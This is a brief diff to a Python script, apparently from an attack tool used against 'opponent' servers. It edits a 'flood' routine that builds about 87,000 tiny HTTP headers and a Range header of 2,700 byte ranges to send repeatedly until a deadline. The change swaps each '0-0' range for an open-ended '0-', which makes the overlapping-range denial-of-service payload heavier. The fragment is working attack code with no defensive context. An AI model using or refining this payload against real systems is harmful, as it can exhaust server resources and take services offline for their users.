@@ -155,7 +155,7 @@ def slow_part(binary, suffix, seconds):
 
 def flood(port, suffix, until, kind):
     tiny_lines = b"".join(b"X-%06d: y\r\n" % line for line in range(1024 * 1024 // 12))
-    ranges = "bytes=" + ",".join("0-0" for _ in range(2700))
+    ranges = "bytes=" + ",".join("0-" for _ in range(2700))
     body = opponent_form(suffix).encode()
     while time.monotonic() < until:
         try:
